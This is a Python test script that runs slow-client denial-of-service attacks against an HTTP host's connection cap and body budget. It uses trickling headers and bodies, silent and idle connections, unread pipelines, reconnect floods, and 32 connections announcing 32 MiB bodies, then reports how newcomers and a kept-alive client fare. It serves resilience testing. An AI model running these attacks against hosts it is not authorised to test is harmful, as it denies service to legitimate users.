#!/usr/bin/env python3
"""Attacks on the connection cap and the body budget of a running host, and the clients beside them.

usage: cap_attacks.py HOST PORT --cap N [--kinds K,...] [--path PATH]
For each attacker kind (served-idle, silent, trickling-head, trickling-body, unread-pipeline: 2,000
pipelined pings on a 4 KiB receive window, no answer read), without and with the
attacker opening each closed connection again at once: N connections of that kind fill the cap,
then 10 bursts of 20 newcomers, each sending its head 20 ms after connecting, ask PATH; a
kept-alive client asks PATH every 100 ms throughout (opening its connection again when the host
closed it while idle). Prints, per row, the newcomers answered 200 (within 30 s), their slowest
answer, and what the kept-alive client got. A trickling body sends a byte every 5 s; its
newcomers come at 1.5 s and at 22 s after the cap is full, as two bursts of 20.
Then the body budget: 32 connections announce a 32 MiB body and send a byte every 5 s, and a
POST of 200 bytes to PATH is asked 7 times over 20 s; prints its statuses (503: the budget was
spent by what the heads announced). Nothing is asserted: the figures are for the reader.
"""
import argparse
import resource
import selectors
import socket
import threading
import time

KINDS = ("served-idle", "silent", "trickling-head", "trickling-body", "unread-pipeline")


class Attack:
    """`count` connections of one kind on a thread of their own."""

    def __init__(self, address, path, kind, count, reconnect):
        self.address, self.kind, self.count, self.reconnect = address, kind, count, reconnect
        self.first = {
            "served-idle": f"GET {path} HTTP/1.1\r\nHost: attack\r\n\r\n",
            "silent": "",
            "trickling-head": f"GET {path} HTTP/1.1\r\nHost: attack\r\nX-Slow: ",
            "trickling-body": f"POST {path} HTTP/1.1\r\nHost: attack\r\nContent-Length: 1000\r\n\r\n",
            "unread-pipeline": f"GET {path} HTTP/1.1\r\nHost: attack\r\n\r\n" * 2000,
        }[kind].encode()
        self.every = {"trickling-head": 2.0, "trickling-body": 5.0}.get(kind)
        self.selector = selectors.DefaultSelector()
        self.next_byte = {}
        self.unread = []
        self.closed = 0
        self.stop = threading.Event()
        for _ in range(count):
            self.open()
        self.thread = threading.Thread(target=self.run, daemon=True)
        self.thread.start()

    def open(self):
        sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        unread = self.kind == "unread-pipeline"
        if unread:
            sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        try:
            sock.connect(self.address)
            sock.setblocking(not unread)
            if self.first and not unread:
                sock.sendall(self.first)
            elif unread:
                sock.send(self.first)
        except OSError:
            sock.close()
            return
        sock.setblocking(False)
        if unread:
            # It reads none of its answers, so it never learns that the host closed it.
            self.unread.append(sock)
            return
        self.selector.register(sock, selectors.EVENT_READ)
        self.next_byte[sock] = time.monotonic() + (self.every or 0)

    def run(self):
        while not self.stop.is_set():
            for key, _ in self.selector.select(timeout=0.05):
                sock = key.fileobj
                try:
                    data = sock.recv(65536)
                except (BlockingIOError, InterruptedError):
                    continue
                except OSError:
                    data = b""
                if not data:
                    self.selector.unregister(sock)
                    del self.next_byte[sock]
                    sock.close()
                    self.closed += 1
                    if self.reconnect:
                        self.open()
            if self.every:
                now = time.monotonic()
                for sock, due in list(self.next_byte.items()):
                    if now >= due:
                        try:
                            sock.send(b"x")
                        except OSError:
                            pass
                        self.next_byte[sock] = now + self.every

    def end(self):
        self.stop.set()
        self.thread.join()
        for key in list(self.selector.get_map().values()):
            key.fileobj.close()
        for sock in self.unread:
            sock.close()


def status_of(data):
    return int(data.split(b" ", 2)[1]) if data.startswith(b"HTTP/1.") else 0


def read_answer(sock, until):
    """The status of one answer (0 when none came before `until` or the host closed first)."""
    data = b""
    while b"\r\n\r\n" not in data:
        left = until - time.monotonic()
        if left <= 0:
            return 0
        sock.settimeout(left)
        try:
            chunk = sock.recv(65536)
        except OSError:
            return 0
        if not chunk:
            return 0
        data += chunk
    head, _, body = data.partition(b"\r\n\r\n")
    length = 0
    for line in head.split(b"\r\n")[1:]:
        name, _, value = line.partition(b":")
        if name.strip().lower() == b"content-length":
            length = int(value)
    while len(body) < length and time.monotonic() < until:
        try:
            chunk = sock.recv(65536)
        except OSError:
            break
        if not chunk:
            break
        body += chunk
    return status_of(data)


class KeptAlive:
    """A client asking every 100 ms on one connection, opened again when the host closed it."""

    def __init__(self, address, path):
        self.address, self.path = address, path
        self.answered, self.failed, self.reopened, self.slowest = 0, 0, 0, 0.0
        self.sock = None
        self.stop = threading.Event()
        self.thread = threading.Thread(target=self.run, daemon=True)
        self.thread.start()

    def ask(self):
        if self.sock is None:
            self.sock = socket.create_connection(self.address, timeout=30)
        self.sock.sendall(f"GET {self.path} HTTP/1.1\r\nHost: kept\r\n\r\n".encode())
        status = read_answer(self.sock, time.monotonic() + 30)
        if status == 0:
            self.sock.close()
            self.sock = None
        return status

    def run(self):
        while not self.stop.is_set():
            started = time.monotonic()
            try:
                status = self.ask()
                if status == 0:
                    self.reopened += 1
                    status = self.ask()
            except OSError:
                status = 0
            self.slowest = max(self.slowest, time.monotonic() - started)
            if status == 200:
                self.answered += 1
            else:
                self.failed += 1
            time.sleep(0.1)

    def end(self):
        self.stop.set()
        self.thread.join()
        if self.sock:
            self.sock.close()


def burst(address, path, count=20):
    """`count` newcomers, each sending its head 20 ms after connecting: (served, slowest seconds)."""
    socks, started = [], time.monotonic()
    for _ in range(count):
        try:
            socks.append(socket.create_connection(address, timeout=30))
        except OSError:
            pass
    time.sleep(0.02)
    served, slowest, until = 0, 0.0, time.monotonic() + 30
    for sock in socks:
        try:
            sock.sendall(f"GET {path} HTTP/1.1\r\nHost: newcomer\r\n\r\n".encode())
        except OSError:
            continue
    for sock in socks:
        if read_answer(sock, until) == 200:
            served += 1
            slowest = max(slowest, time.monotonic() - started)
        sock.close()
    return served, slowest


def cap_row(address, path, cap, kind, reconnect):
    kept = KeptAlive(address, path)
    time.sleep(0.3)
    attack = Attack(address, path, kind, cap, reconnect)
    time.sleep(1.5)
    served, total, slowest = 0, 0, 0.0
    if kind == "trickling-body":
        plan = [0.0, 20.5]  # at 1.5 s and at 22 s after the cap is full
    else:
        plan = [0.5] * 10
    for pause in plan:
        time.sleep(pause)
        got, worst = burst(address, path)
        served, total, slowest = served + got, total + 20, max(slowest, worst)
    attack.end()
    kept.end()
    again = " (reconnecting at once)" if reconnect else ""
    print(f"cap {cap}, {kind}{again}: newcomers served {served}/{total}, slowest "
          f"{slowest:.2f} s; kept-alive client: {kept.answered} answered, {kept.failed} not, "
          f"{kept.reopened} reopened, slowest {kept.slowest:.2f} s; attack closed {attack.closed}",
          flush=True)


def budget_row(address, path):
    held = []
    for _ in range(32):
        sock = socket.create_connection(address, timeout=30)
        sock.sendall(f"POST {path} HTTP/1.1\r\nHost: budget\r\nContent-Length: 33554432\r\n\r\nx"
                     .encode())
        held.append(sock)
    time.sleep(0.5)
    statuses = []
    for i in range(7):
        with socket.create_connection(address, timeout=30) as sock:
            body = b"{" + b" " * 198 + b"}"
            sock.sendall(f"POST {path} HTTP/1.1\r\nHost: write\r\nContent-Type: application/json\r\n"
                         f"Content-Length: {len(body)}\r\n\r\n".encode() + body)
            statuses.append(read_answer(sock, time.monotonic() + 30))
        for sock in held:
            try:
                sock.send(b"x")
            except OSError:
                pass
        time.sleep(20 / 7)
    for sock in held:
        sock.close()
    print(f"32 bodies announcing 32 MiB, a byte every ~3 s: a POST of 200 bytes answered "
          f"{statuses}", flush=True)


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("host")
    parser.add_argument("port", type=int)
    parser.add_argument("--cap", type=int, required=True)
    parser.add_argument("--path", default="/api/qxb/ping")
    parser.add_argument("--kinds", default=",".join(KINDS))
    parser.add_argument("--budget", action="store_true", help="also the body budget row")
    args = parser.parse_args()
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    address = (args.host, args.port)
    for kind in args.kinds.split(","):
        for reconnect in (False, True):
            cap_row(address, args.path, args.cap, kind, reconnect)
    if args.budget:
        budget_row(address, args.path)


if __name__ == "__main__":
    main()
